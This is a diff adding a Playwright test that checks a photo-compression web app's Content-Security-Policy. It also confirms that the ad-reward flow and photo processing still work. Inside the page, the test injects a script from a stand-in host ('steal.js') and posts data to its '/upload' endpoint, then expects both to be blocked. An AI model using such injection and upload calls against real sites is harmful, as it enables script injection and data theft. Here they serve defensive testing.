@@ -39,6 +39,77 @@ async function photos(n: number) {
   }));
 }
 
+test.describe("the page's Content-Security-Policy", () => {
+  test('blocks scripts and connections to another host, while the ad library loads and the app works', async ({
+    page,
+  }) => {
+    let reached = 0;
+    await page.route('https://elsewhere.example/**', (route) => {
+      reached += 1;
+      return route.fulfill({ contentType: 'text/javascript', body: 'window.__stolen = true;' });
+    });
+    // Every violation from the first byte on, the app's own included.
+    await page.addInitScript(() => {
+      const seen: string[] = [];
+      (window as unknown as { __violations: string[] }).__violations = seen;
+      document.addEventListener('securitypolicyviolation', (e) =>
+        seen.push(`${e.effectiveDirective} ${e.blockedURI}`),
+      );
+    });
+    await openHome(page);
+    const probe = await page.evaluate(async () => {
+      const script = document.createElement('script');
+      script.src = 'https://elsewhere.example/steal.js';
+      const loaded = await new Promise<boolean>((resolve) => {
+        script.onload = () => resolve(true);
+        script.onerror = () => resolve(false);
+        document.head.append(script);
+      });
+      const inline = document.createElement('script');
+      inline.textContent = 'window.__inline = true;';
+      document.head.append(inline);
+      const sent = await fetch('https://elsewhere.example/upload', {
+        method: 'POST',
+        body: 'x',
+      }).then(
+        () => true,
+        () => false,
+      );
+      const w = window as unknown as { __stolen?: boolean; __inline?: boolean };
+      return { loaded, sent, stolen: w.__stolen === true, inline: w.__inline === true };
+    });
+    expect(probe).toEqual({ loaded: false, sent: false, stolen: false, inline: false });
+    expect(reached).toBe(0);
+    const violations = () =>
+      page.evaluate(() => (window as unknown as { __violations: string[] }).__violations);
+    await expect
+      .poll(violations)
+      .toEqual([
+        'script-src-elem https://elsewhere.example/steal.js',
+        'script-src-elem inline',
+        'connect-src https://elsewhere.example/upload',
+      ]);
+
+    // The ad library came from its host and serves; a run (worker, thumbnails, storage) works.
+    await page.getByText('Watch Ads (+15C)').click();
+    const ad = page.getByTestId('gpt-rewarded');
+    await ad.getByRole('button', { name: 'Earn reward' }).click();
+    await ad.getByRole('button', { name: 'Close ad' }).click();
+    await expect(page.getByTestId('credit-line')).toHaveText(credits(75));
+    const chooser = page.waitForEvent('filechooser');
+    await page.getByText('Start Compress Photos').click();
+    await (await chooser).setFiles(await photos(2));
+    await expect(page.getByTestId('grid-cell').locator('img')).toHaveCount(2);
+    await page.getByRole('button', { name: 'START' }).click();
+    await page.clock.runFor(2500);
+    await expect(page.getByTestId('processing')).toHaveAttribute('data-state', 'finished', {
+      timeout: 30_000,
+    });
+    // Nothing of the app's own was refused along the way.
+    expect(await violations()).toHaveLength(3);
+  });
+});
+
 test.describe('rewarded ads on the web', () => {
   test('a user at 0 credits earns 25 once, a replayed grant included, and then runs 25 photos', async ({
     page,
